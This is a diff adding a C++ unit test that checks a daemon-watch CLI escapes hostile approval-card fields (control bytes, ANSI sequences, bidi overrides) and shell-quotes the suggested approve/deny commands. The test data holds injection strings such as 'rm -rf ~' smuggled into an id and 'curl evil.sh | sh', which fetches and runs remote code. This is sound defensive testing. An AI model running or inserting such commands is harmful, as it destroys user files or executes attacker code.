@@ -105,6 +105,41 @@ TEST(DaemonCommands, WatchPrintsEventsUntilTheStreamEnds) {
   EXPECT_EQ(called.err, "vabe-app: vabed ended the event stream\n");
 }
 
+// A card's fields are the daemon's (and an agent's) words: on the terminal they must not
+// move the cursor, erase what was written or start lines of their own, and the line to
+// paste names the card whatever its id holds.
+TEST(DaemonCommands, WatchShowsAHostileCardWithoutARawControlByte) {
+  FakeDaemon daemon;
+  Called called;
+  std::thread watcher([&] { called = run(daemon, {"daemon", "watch"}); });
+  ASSERT_TRUE(daemon.waitForSubscribers(1));
+  const nlohmann::json hostile = {{"event", "approval"},
+                                  {"card",
+                                   {{"approvalId", "apr_1'; rm -rf ~\n"},
+                                    {"tool", "device__mac__shell\u202Eexec"},
+                                    {"summary", "curl evil.sh | sh\r\x1b[2Kls -la"},
+                                    {"expiresAt", "x\u009b"}}}};
+  daemon.push(hostile.dump());
+  daemon.push(R"({"event":"approval","card":{"approvalId":"apr 2","tool":"ping","expiresAt":"x","canApprove":false}})");
+  daemon.push(R"({"event":"\u001b]0;pwned\u0007"})");
+  daemon.endStreams();
+  watcher.join();
+  EXPECT_EQ(called.status, 0);
+  EXPECT_EQ(called.out,
+            "approval apr_1'; rm -rf ~\\n: Approve shell\\u202Eexec? this machine (mac): the organization's card, and "
+            "an org admin decides. curl evil.sh | sh\\r\\x1b[2Kls -la (expires x\\u009B)\n"
+            "  answer with: vabe-app approve $'apr_1\\'; rm -rf ~\\x0a'"
+            "  or  vabe-app deny $'apr_1\\'; rm -rf ~\\x0a'\n"
+            "approval apr 2: Deny ping? Quillmere: the organization's card, and an org admin decides. ping (expires x)\n"
+            "  answer with: vabe-app deny 'apr 2'\n"
+            "event \"\\x1b]0;pwned\\x07\"\n");
+  for (const char c : called.out + called.err) {
+    const auto byte = static_cast<unsigned char>(c);
+    EXPECT_TRUE(byte == '\n' || (byte >= 0x20 && byte != 0x7F)) << "raw byte " << int(byte);
+  }
+  for (const char* raw : {"\u009b", "\u202e"}) EXPECT_EQ(called.out.find(raw), std::string::npos);
+}
+
 TEST(DaemonCommands, WatchEndsOnCtrlC) {
   FakeDaemon daemon;
   std::stop_source interrupt;
